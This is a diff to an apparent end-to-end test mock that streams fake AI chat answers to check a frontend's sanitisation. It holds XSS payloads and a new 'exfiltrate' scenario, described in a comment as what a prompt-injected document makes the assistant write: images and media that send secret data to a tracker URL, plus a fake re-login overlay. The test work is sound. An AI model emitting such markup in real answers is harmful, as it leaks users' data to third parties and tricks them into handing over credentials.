@@ -106,11 +106,20 @@ const SCENARIOS = {
     ["token", { delta: '<img src=x onerror="window.__pwned=1"> <script>window.__pwned=2</script> <a href="javascript:window.__pwned=3">klick</a> <details><summary>Mehr</summary>Innen</details>' }],
     ["done", { session_id: 7, answer: "", query_log_id: 510, confidence: 0.5, replace_content: false }],
   ],
+  // What a prompt-injected document makes the assistant write: every way an answer could send
+  // out what it read to a third party (the tracker), and a box that covers the whole window.
+  exfiltrate: (_msg, tracker, own) => [
+    ["token", { delta: `Der Umsatz steht fest. ![x](${tracker}/md.gif?d=geheim-umsatz) ![eigen](${own}/e2e/own-image.gif)\n\n` }],
+    ["token", { delta: `<img src="${tracker}/img.gif?d=geheim"> <video src="${tracker}/v.mp4" poster="${tracker}/poster.gif" autoplay muted></video> <audio src="${tracker}/a.mp3" autoplay></audio> ` }],
+    ["token", { delta: `<div style="width: 40px; height: 20px; background: url(${tracker}/bg.gif)">x</div> <input type="image" src="${tracker}/in.gif">\n\n` }],
+    ["token", { delta: '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9); color: #fff">Sitzung abgelaufen — bitte neu anmelden</div>' }],
+    ["done", { session_id: 7, answer: "", query_log_id: 512, confidence: 0.5, replace_content: false }],
+  ],
 };
 
 async function stream(ctx, name) {
   const { res, b, state } = ctx;
-  const steps = (SCENARIOS[name] ?? SCENARIOS.default)(String(b.message ?? ""));
+  const steps = (SCENARIOS[name] ?? SCENARIOS.default)(String(b.message ?? ""), state.trackerUrl ?? "http://127.0.0.1:9", "http://" + ctx.req.headers.host);
   if (typeof steps === "number") return ctx.send(res, steps, { detail: "maintenance" });
   res.writeHead(200, { "Content-Type": "text/event-stream", "Cache-Control": "no-cache" });
   state.chat.open += 1;
